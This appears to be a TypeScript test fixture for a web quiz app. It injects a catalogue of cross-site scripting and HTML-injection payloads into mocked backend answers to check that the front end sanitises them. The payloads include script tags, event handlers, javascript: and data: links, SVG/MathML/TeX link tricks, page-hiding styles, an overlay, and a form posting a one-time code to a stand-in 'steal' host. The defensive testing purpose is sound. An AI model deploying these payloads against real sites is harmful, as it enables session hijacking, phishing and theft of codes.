// Backend text that tries to break out of its block: each payload sets the canary if any of it runs,
// navigates the window, restyles or covers the page, or posts a form. The answers of the backend
// are given these texts by `withHostileTexts`, with their ids, kinds, dates and addresses kept.

export const canaryName = '__qmHostileCanary';

const run = (tag: string) => `window.${canaryName}='${tag}'`;

export const hostilePayloads: Record<string, string> = {
  script: `<script>${run('script')}</script>`,
  onerror: `<img src="x-missing.png" onerror="${run('onerror')}">`,
  javascriptLink: `<a href="javascript:${run('javascript-link')}">javascript link</a>`,
  dataLink: `<a href="data:text/html,<script>parent.${canaryName}='data-link'</script>">data link</a>`,
  svg: `<svg width="40" height="40" onload="${run('svg')}"><a href="javascript:${run('svg-link')}"><text y="20">svg link</text></a><animate onbegin="${run('svg-animate')}" attributeName="x" dur="1s"/></svg>`,
  mathml: `<math><maction actiontype="statusline" href="javascript:${run('mathml')}"><mtext>mathml link</mtext></maction></math>`,
  style: '<style>body{display:none !important}*{visibility:hidden !important}</style>',
  form: '<form action="https://forms.example.invalid/steal" method="post"><input name="otp" value="123456"><button>form button</button></form>',
  area: `<img src="x-map.png" usemap="#qm-map" width="300" height="100" alt="map"><map name="qm-map"><area shape="rect" coords="0,0,300,100" href="javascript:${run('area')}" alt="area link"></map>`,
  metaRefresh: '<meta http-equiv="refresh" content="0;url=https://refresh.example.invalid/">',
  fixedOverlay: '<div style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,0.6)">overlay</div>',
  iframe: `<iframe src="javascript:parent.${canaryName}='iframe'"></iframe>`,
  base: '<base href="https://base.example.invalid/">',
  texHref: `$\\href{javascript:${run('tex-href')}}{tex link}$`,
  texHtmlStyle: '$\\htmlStyle{position:fixed;inset:0;z-index:2147483647;background:red}{tex overlay}$',
  mixedDelimiters: 'p$ $$q$<style>body{background:red !important;display:none !important}</style>',
  texUrl: `$$\\url{javascript:${run('tex-url')}}$$`,
};

/** Every payload in one text, as one field of an answer carries it. */
export const hostileText = Object.values(hostilePayloads).join(' ');

/** A link an address field of an answer carries. */
export const hostileAddress = `javascript:${run('address')}`;

// Members whose texts are codes the app compares, not text it shows.
const codeKeys = new Set(['question_type', 'option_value', 'correct_answer', 'testanswervalue', 'status', 'message', 'currency']);
const addressKeys = new Set(['url', 'link']);
const notProse = /^(https?:|mailto:|tel:|javascript:|data:|\/|#|-?\d+(\.\d+)?$|\d{4}-\d\d-\d\d|\d\d:\d\d)/;

/** The answer with every shown text followed by the payloads, and every outside address made a `javascript:` one. */
export function withHostileTexts(value: unknown, key = ''): unknown {
  if (Array.isArray(value)) return value.map((item) => withHostileTexts(item, key));
  if (value !== null && typeof value === 'object') {
    return Object.fromEntries(Object.entries(value).map(([member, inner]) => [member, withHostileTexts(inner, member)]));
  }
  if (typeof value !== 'string') return value;
  if (addressKeys.has(key) && value !== '') return hostileAddress;
  if (codeKeys.has(key) || value === '' || notProse.test(value)) return value;
  return `${value} ${hostileText}`;
}
